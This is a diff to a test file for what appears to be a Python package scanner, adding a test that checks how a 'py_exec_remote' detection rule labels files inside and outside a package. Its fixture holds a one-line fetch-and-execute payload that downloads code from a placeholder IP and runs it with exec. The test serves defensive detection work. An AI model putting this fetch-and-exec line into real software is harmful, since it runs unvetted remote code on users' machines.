@@ -269,3 +269,18 @@ def test_what_the_model_cannot_place_or_read(files, expected):
     for path, text in files.items():
         model.add(path, text)
     assert [(b.rule, b.severity, b.context) for b in model.behaviours()] == [expected]
+
+
+@pytest.mark.parametrize("folder,context", [
+    ("scripts/internal", "tests"),        # a maintainer's script: not installed, never run
+    ("pkg", "library"),                   # the package itself
+])
+def test_sdist_files_outside_its_packages_are_not_installed(folder, context):
+    from korlo.model import PackageModel
+    model = PackageModel()
+    model.add("pkg-1.0/setup.py", "from setuptools import setup\nsetup(name='pkg')\n")
+    model.add("pkg-1.0/pkg/__init__.py", "")
+    model.add(f"pkg-1.0/{folder}/fetch.py", "import urllib.request\ndef go():\n"
+              "    exec(urllib.request.urlopen('http://198.51.100.7/p').read())\n")
+    found = [b.context for b in model.behaviours() if b.rule == "py_exec_remote"]
+    assert found == [context]
